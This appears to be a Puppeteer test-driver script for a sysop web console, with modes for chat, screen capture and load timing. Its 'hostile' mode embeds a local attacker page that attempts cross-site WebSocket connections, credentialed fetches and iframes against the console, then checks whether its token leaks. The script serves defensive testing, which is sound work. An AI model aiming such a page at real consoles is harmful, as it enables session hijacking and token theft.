// A sysop in a real browser: headless Chromium at the web console.
//   node drive.mjs chat URL CALLER TEXT [PICTURE]  finds the caller's name on a screen,
//                                                  opens it, presses F10 and types TEXT
//   node drive.mjs watch URL CALLER                 the caller's name on a screen, and when
//   node drive.mjs cells URL CALLER OUT            the screen opened large, every cell of it
//                                                  (glyph, colour, background) into OUT as JSON
//   node drive.mjs loads URL CALLER N               N fresh loads, the time of each to the
//                                                  caller's name on a screen
//   node drive.mjs hostile URL                      the console open, then a page of another
//                                                  server on 127.0.0.1 (run as another user
//                                                  when we are root): what that server received
// Prints one line per step; exits 0 when every step was seen.
import puppeteer from "puppeteer-core";
import { spawn } from "node:child_process";
import { writeFileSync } from "node:fs";

const [mode, url, ...rest] = process.argv.slice(2);
// Chromium with nothing of its own reaching out (this machine's network is closed);
// as root it will not start without --no-sandbox.
const args = ["--disable-gpu", "--disable-dev-shm-usage", "--disable-quic", "--no-first-run",
              "--disable-background-networking", "--disable-component-update", "--disable-sync"];
if (process.getuid?.() === 0) args.push("--no-sandbox");
const browser = await puppeteer.launch({
  executablePath: process.env.CHROMIUM || "/usr/bin/chromium",
  headless: true,
  args,
});
const step = what => console.log("step: " + what);

async function consolePage() {
  const page = await browser.newPage();
  await page.setViewport({ width: 1280, height: 800 });
  await page.goto(url);
  return page;
}

async function findCaller(page, caller) {
  const started = Date.now();
  await page.waitForFunction(name => document.body.innerText.includes(name), { timeout: 20000 }, caller);
  step("the caller's name on a screen after " + (Date.now() - started) + " ms");
}

async function openLarge(page) {
  await page.click(".session");
  await page.waitForFunction(() => document.getElementById("large-keys").textContent === "You have the keys",
                             { timeout: 5000 });
  step("the keys");
}

async function chat([caller, text, picture]) {
  const page = await consolePage();
  await findCaller(page, caller);
  if (picture) {  // the page down to the last screen
    const clip = await page.evaluate(() => {
      const boxes = [...document.querySelectorAll(".session")].map(e => e.getBoundingClientRect());
      return { x: 0, y: 0, width: Math.max(...boxes.map(b => b.right)) + 16,
               height: Math.max(...boxes.map(b => b.bottom)) + 16 };
    });
    await page.screenshot({ path: picture, clip });
  }
  await openLarge(page);
  await page.keyboard.press("F10");
  await page.waitForFunction(() => document.getElementById("large-screen").innerText.includes("Hi, This is"),
                             { timeout: 5000 });
  step("the chat's greeting on the large screen");
  await page.keyboard.type(text);  // as fast as the browser takes them
  await page.waitForFunction(t => document.getElementById("large-screen").innerText.includes(t), { timeout: 5000 },
                             text);
  step("typed");
}

async function cells([caller, out]) {
  const page = await consolePage();
  await findCaller(page, caller);
  await openLarge(page);
  const seen = await page.evaluate(() => {
    const rgb = c => "#" + c.match(/\d+/g).slice(0, 3).map(n => (+n).toString(16).padStart(2, "0")).join("").toUpperCase();
    const rows = [...document.querySelectorAll("#large-screen .row")].map(row => {
      const cells = [];
      for (const span of row.children) {
        const style = getComputedStyle(span);
        for (const ch of Array.from(span.textContent)) cells.push([ch, rgb(style.color), rgb(style.backgroundColor)]);
      }
      return cells;
    });
    const row = document.querySelector("#large-screen .row").getBoundingClientRect();
    const span = document.querySelector("#large-screen .row span").getBoundingClientRect();
    return { title: document.getElementById("large-title").textContent, rows, rowHeight: row.height,
             cellHeight: span.height };
  });
  writeFileSync(out, JSON.stringify(seen));
  step("cells");
}

// Fresh loads of the page, each in a new tab: the time from asking for the page
// to the caller's name on a screen (a load that fails is said as such).
async function loads([caller, count]) {
  for (let i = 0; i < Number(count); i++) {
    const page = await browser.newPage();
    await page.setViewport({ width: 1280, height: 800 });
    const started = Date.now();
    try {
      await page.goto(url, { timeout: 10000 });
      await page.waitForFunction(name => document.body.innerText.includes(name), { timeout: 10000 }, caller);
      step("load " + (i + 1) + ": the caller's name on a screen after " + (Date.now() - started) + " ms");
    } catch (e) {
      step("load " + (i + 1) + ": failed after " + (Date.now() - started) + " ms: " + e.message.split("\n")[0]);
    }
    await page.close();
  }
}

async function hostile() {
  const consolePort = new URL(url).port;
  const address = new URL(url);
  const token = new URLSearchParams(address.hash.slice(1)).get("t") || address.searchParams.get("t");
  // The other server: every request it gets, on its standard output.
  const code = `
    const http = require("http");
    const page = port => \`<!DOCTYPE html><title>other</title>
      <img src="http://127.0.0.1:\${port}/live"><img src="http://127.0.0.1:\${port}/recordings">
      <iframe src="http://127.0.0.1:\${port}/"></iframe>
      <script>
        fetch("http://127.0.0.1:\${port}/recordings", { credentials: "include", mode: "no-cors" }).catch(() => {});
        const ws = new WebSocket("ws://127.0.0.1:\${port}/live");
        ws.onopen = () => { ws.send("token guess"); fetch("/said?ws=open"); };
        ws.onclose = e => fetch("/said?ws=closed&code=" + e.code);
        fetch("/said?referrer=" + encodeURIComponent(document.referrer) + "&at=" + encodeURIComponent(location.href));
      </script>\`;
    const server = http.createServer((req, res) => {
      console.log("request: " + req.method + " " + req.url + " " + JSON.stringify(req.headers));
      res.setHeader("Content-Type", "text/html");
      res.end(req.url === "/" ? page(process.argv[1]) : "ok");
    });
    server.listen(0, "127.0.0.1", () => console.log("port: " + server.address().port));`;
  const asOther = process.getuid?.() === 0;
  const other = asOther
    ? spawn("setpriv", ["--reuid=65534", "--regid=65534", "--clear-groups", process.execPath, "-e", code, consolePort])
    : spawn(process.execPath, ["-e", code, consolePort]);
  let said = "";
  other.stdout.on("data", d => { said += d; });
  other.stderr.on("data", d => { said += d; });
  for (let i = 0; i < 100 && !/port: \d+/.test(said); i++) await new Promise(r => setTimeout(r, 50));
  const port = said.match(/port: (\d+)/)?.[1];
  if (!port) throw new Error("the other server did not start: " + said);
  step("the other server on port " + port + (asOther ? " as uid 65534" : ""));
  try {
    const page = await consolePage();
    await page.waitForFunction(() => document.getElementById("state").textContent === "live", { timeout: 10000 });
    step("the console live");
    const second = await browser.newPage();
    await second.goto("http://127.0.0.1:" + port + "/");
    await page.goto("http://127.0.0.1:" + port + "/?from=console");  // the console's own tab, on to it
    for (let i = 0; i < 100 && (said.match(/ws=closed/g) || []).length < 2; i++)
      await new Promise(r => setTimeout(r, 50));
    step("the other page's socket to the console: " + (said.match(/ws=\w+(&code=\d+)?/g) || []).join(" "));
    const requests = said.split("\n").filter(l => l.startsWith("request: "));
    step("the other server got " + requests.length + " requests");
    if (said.includes(token)) console.log("LEAKED: " + requests.filter(l => l.includes(token)).join("\n"));
    else step("no request held the token");
    const again = await consolePage();
    await again.waitForFunction(() => document.getElementById("state").textContent === "live", { timeout: 10000 });
    step("the console live again");
  } finally {
    other.kill();
  }
}

try {
  if (mode === "chat") await chat(rest);
  else if (mode === "watch") { await findCaller(await consolePage(), rest[0]); }
  else if (mode === "cells") await cells(rest);
  else if (mode === "loads") await loads(rest);
  else if (mode === "hostile") await hostile();
  else throw new Error("unknown mode " + mode);
  console.log("done");
} finally {
  await browser.close();
}
